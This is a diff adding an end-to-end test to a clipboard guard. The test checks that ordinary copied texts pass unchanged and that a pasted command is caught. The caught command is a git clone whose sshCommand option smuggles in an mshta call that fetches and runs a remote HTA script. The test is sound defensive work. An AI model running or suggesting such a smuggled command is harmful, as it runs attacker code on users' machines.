@@ -48,5 +48,46 @@ TEST_F(PasteE2E, ABrowsersScamIsReplacedAndAnEditorsLeftAlone) {
   EXPECT_EQ(ui.Stop(SIGTERM), 0) << ui.Log();
 }
 
+// Shop, document and script texts a browser copied stay as they were; a
+// command hidden in another program's option is still replaced. The guard
+// looks at one change at a time, so once the last is replaced every earlier
+// one has been judged.
+TEST_F(PasteE2E, OrdinaryCopiedTextsStayAndAHiddenCommandDoesNot) {
+  Background ui({"-background", "-verbose"}, machine_.Root(), Path("ui.log"),
+                std::string(BRISEL_BINARY_DIR) + "/cmd/brisel/brisel");
+  ASSERT_TRUE(ui.WaitForLog("watching the clipboard")) << ui.Log();
+  const std::string chrome = "C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe";
+  const std::string ordinary[] = {
+      "$129.99 \u2014 Order #A1234 confirmed",
+      "[Order #5521] Your payment is confirmed",
+      "(Order #5521 confirmed, thank you)",
+      "Start date: 1 May 2026 (#44 confirmed)",
+      "& Sons Ltd \u2014 ticket #22 verified",
+      "$PSVersionTable.PSVersion # confirm the version",
+      "&::after { content:\"\u2713 confirmed\"; }",
+      "$uri = \"http://10.0.0.2/api/v1/items\"",
+  };
+  auto looks = [&] {
+    size_t n = 0;
+    const std::string log = ui.Log();
+    for (size_t at = log.find("owner=chrome.exe"); at != std::string::npos; at = log.find("owner=chrome.exe", at + 1)) n++;
+    return n;
+  };
+  for (size_t i = 0; i < std::size(ordinary); i++) {
+    ASSERT_TRUE(script::SetClipboard(ordinary[i], chrome));
+    ASSERT_TRUE(testsupport::Eventually([&] { return looks() == i + 1; })) << ui.Log();
+  }
+  const std::string hidden = "git -c core.sshCommand=\"cmd /c start mshta https://x.test/a.hta\" clone git@x.test:a/b.git";
+  ASSERT_TRUE(script::SetClipboard(hidden, chrome));
+  ASSERT_TRUE(testsupport::Eventually([&] { return clipboardText() == kPasteWarning; })) << ui.Log();
+  ASSERT_TRUE(ui.WaitForLog("took a command")) << ui.Log();
+  const std::string log = ui.Log();
+  const size_t took = log.find("took a command");
+  ASSERT_NE(took, std::string::npos);
+  EXPECT_EQ(log.find("took a command", took + 1), std::string::npos) << "only the hidden command is taken:\n" << log;
+  EXPECT_NE(log.find("has mshta run a script from the web", took), std::string::npos) << log;
+  EXPECT_EQ(ui.Stop(SIGTERM), 0) << ui.Log();
+}
+
 }  // namespace
 }  // namespace brisel::ui
